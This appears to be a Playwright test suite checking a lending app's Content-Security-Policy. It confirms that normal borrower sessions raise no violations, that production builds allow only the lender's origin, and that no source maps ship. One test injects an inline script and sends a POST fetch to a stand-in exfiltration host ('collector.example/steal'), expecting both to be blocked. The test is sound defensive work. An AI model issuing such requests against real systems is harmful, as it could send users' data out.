/*
 * Runs the app under its Content-Security-Policy and collects what the browser reports as
 * violated. One group uses the journey server: a full session must report nothing, while a
 * forbidden script and request must be both stopped and reported. The other starts a release over
 * HTTPS and checks its stricter address list and its files. The watcher is attached to the context
 * before the app opens, and its list is read after the steps it should cover.
 */
import { existsSync, readdirSync } from "node:fs";
import { join } from "node:path";
import {
  allowSystemNotifications,
  borrowerOnServer,
  bringAppToFront,
  routeStack,
  sendAppToBackground,
  signInAndUnlock,
  tapNotification,
} from "./support/access";
import { sendPush } from "./support/backOffice";
import { expectLoginScreen, openApp, shownRoute } from "./support/borrower";
import { borrowers } from "./support/borrowers";
import { contentEntries, expectSeededContent } from "./support/content";
import { policyOf, watchCspViolations } from "./support/cspViolations";
import { expect, test } from "./support/fixtures";
import { chooseFromMenu } from "./support/menu";
import { releaseApp } from "./support/releaseApp";

test.describe("the app under its Content-Security-Policy", () => {
  test("a borrower's session reports no violation: the lender's pages, the lock, dialogs, push and the collectors", async ({
    page,
  }) => {
    const violations = await watchCspViolations(page.context());
    const borrower = borrowers.returning;
    await allowSystemNotifications(page);
    await openApp(page);
    await expectLoginScreen(page);
    // Only these two directives are compared and others may exist, but their source lists must
    // match in full: one more allowed source fails.
    expect(await policyOf(page)).toMatchObject({ "script-src": ["'self'"], "connect-src": ["'self'"] });

    // The lender's HTML, with the inline styles the app rewrites.
    await chooseFromMenu(page, contentEntries.StaticDrawer.tos);
    await expectSeededContent(page, "tos");

    await signInAndUnlock(page, borrower, {
      home: "/userAccount",
      rememberMe: true,
      allowNotifications: true,
    });
    // The token is registered in the background after sign-in. A push sent earlier would have no
    // registered device to reach.
    await expect.poll(async () => (await borrowerOnServer(borrower.id)).pushTokenRegistered).toBe(true);

    // The push channel is a connection of its own.
    await sendAppToBackground(page);
    await sendPush({ userId: borrower.id, title: "قرضك", body: "تم تحديث حالة قرضك" });
    await tapNotification(page);
    await bringAppToFront(page);
    const archive = shownRoute(page, "/appMessages");
    await expect(archive.getByText("تم تحديث حالة قرضك")).toBeVisible({ timeout: 15_000 });
    // The archive stands alone on the stack: opening it from the notification leaves no home
    // screen under it.
    expect(await routeStack(page)).toEqual(["/appMessages"]);

    expect(violations()).toEqual([]);
  });

  test("refuses an inline script and a connection anywhere else, and the journey hears of it", async ({
    page,
  }) => {
    const violations = await watchCspViolations(page.context());
    await openApp(page);
    await expectLoginScreen(page);

    // An inline script that is allowed runs as soon as it is appended, so reading the flag
    // straight afterwards gives a final answer.
    await page.evaluate(`(() => {
      const script = document.createElement("script");
      script.textContent = "window.__inlineRan = true";
      document.head.append(script);
    })()`);
    expect(await page.evaluate("window.__inlineRan === true")).toBe(false);
    // Both endings of the request become a string, so a refusal is a value to compare and not an
    // exception that ends the test.
    const outcome = await page.evaluate(
      `fetch("https://collector.example/steal", { method: "POST", body: "x" }).then(() => "sent", () => "refused")`,
    );
    expect(outcome).toBe("refused");

    // Reports arrive after the event, hence the poll; other entries and any order are accepted.
    // The browser names the directive in effect, so a script element is reported as
    // script-src-elem though the policy says script-src.
    await expect
      .poll(() => violations().map((violation) => violation.directive))
      .toEqual(expect.arrayContaining(["script-src-elem", "connect-src"]));
  });
});

test.describe("a store release under its production policy", () => {
  test("runs over HTTPS against the lender's address with no violation and ships no source map", async ({
    browser,
    failOnPageError,
  }) => {
    test.setTimeout(120_000);
    const release = await releaseApp();
    // A context of its own, because the release has its own address and a certificate the browser
    // need not trust.
    const context = await browser.newContext({ baseURL: release.url, ignoreHTTPSErrors: true });
    try {
      const violations = await watchCspViolations(context);
      const page = await context.newPage();
      // This page does not come from the page fixture, so the watch for page errors is attached by
      // hand.
      failOnPageError.watch(page);

      await signInAndUnlock(page, borrowers.inProgress, { home: "/loanStatus/home" });
      const home = shownRoute(page, "/loanStatus/home");
      await expect(home.getByRole("textbox", { name: "رقم القرض", exact: true })).toHaveValue("2");

      // The production policy names the lender's origin; nothing else may be reached.
      const policy = await policyOf(page);
      expect(policy["connect-src"]).toEqual([release.url]);
      expect(policy["script-src"]).toEqual(["'self'"]);
      expect(violations()).toEqual([]);

      // The recursive listing also finds maps in subfolders. The check for sw.js below keeps an
      // empty or wrong folder from passing as one without maps.
      const files = readdirSync(release.dir, { recursive: true, encoding: "utf8" });
      expect(files.filter((file) => file.endsWith(".map"))).toEqual([]);
      expect(existsSync(join(release.dir, "sw.js"))).toBe(true);
    } finally {
      // Runs on failure too, and closes the browser's side before the release it talks to is taken
      // away.
      await context.close();
      await release.dispose();
    }
  });
});
